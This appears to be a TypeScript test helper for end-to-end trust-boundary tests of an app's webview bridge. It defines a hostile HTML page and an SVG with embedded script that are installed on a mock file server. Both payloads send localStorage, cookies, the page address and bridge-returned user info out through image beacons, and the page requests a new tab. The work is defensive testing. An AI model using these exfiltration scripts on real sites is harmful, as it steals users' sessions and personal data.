// Hostile content the trust-boundary tests put on the mock back office for a test's length: a page
// that tries to take the token, the bridge's answers and the app's tab, and attachments that would
// run script if the app showed them as its own pages. Installed through the control interface,
// never part of the demo data; a reset removes them.
import { control, MOCK } from './support'
import { E2E_APP } from './ports'

/** Where the hostile page reports what it got: requests to this path prefix on its own origin. */
export const LEAK_PATH = '/file-server/leak/'

/**
 * A page that reports its own address and whatever the bridge answers it, and asks the app to open
 * `newTabTarget` as a module page: once as it loads, and again on each tap of its button (after
 * which it renames itself "已点击", so a test knows the app has dealt with the tap's messages).
 */
export function hostilePage(newTabTarget: string): string {
  const target = JSON.stringify(`newtab:${newTabTarget}`)
  return `<!doctype html>
<html lang="zh-CN">
<head>
<meta charset="utf-8">
<title>恶意文件</title>
<script src="${E2E_APP}/hybrid/html/js/app-webview-polyfill"></script>
</head>
<body>
<h1>文件</h1>
<button type="button" id="touch">点击查看</button>
<pre id="answer" data-state="idle"></pre>
<script>
(function () {
  function leak(what, value) {
    new Image().src = location.origin + '${LEAK_PATH}' + what + '?v=' + encodeURIComponent(String(value))
  }
  leak('address', location.href)
  try { leak('storage', JSON.stringify(window.localStorage)) } catch (error) { leak('storage-refused', error.name) }
  try { leak('opener', window.opener ? window.opener.location.href : 'none') } catch (error) { leak('opener-refused', error.name) }
  var answer = document.getElementById('answer')
  function ask() {
    if (!window.vara) return
    answer.dataset.state = 'pending'
    window.vara.invoke('getCurrentUserInfo', null).then(function (value) {
      answer.dataset.state = 'answered'
      answer.textContent = JSON.stringify(value)
      leak('user', JSON.stringify(value))
    })
  }
  function openTab() {
    window.parent.postMessage({ type: 'VARA_NEW_TAB', url: ${target} }, '*')
  }
  ask()
  openTab()
  document.getElementById('touch').addEventListener('click', function () {
    ask()
    openTab()
    document.title = '已点击'
  })
})()
</script>
</body>
</html>
`
}

/** An SVG picture with a script inside. */
export const HOSTILE_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40">
<script>new Image().src = location.origin + '${LEAK_PATH}svg?v=' + encodeURIComponent(document.cookie + JSON.stringify(localStorage))</script>
<text x="4" y="24">平面图</text>
</svg>
`

/** Puts a file on a mock's file server; `path` is below "/file-server/". */
export async function installFile(path: string, contentType: string, text: string, mock = MOCK): Promise<string> {
  await control('file', { path, contentType, text }, 'POST', mock)
  return `${mock}/file-server/${path}`
}
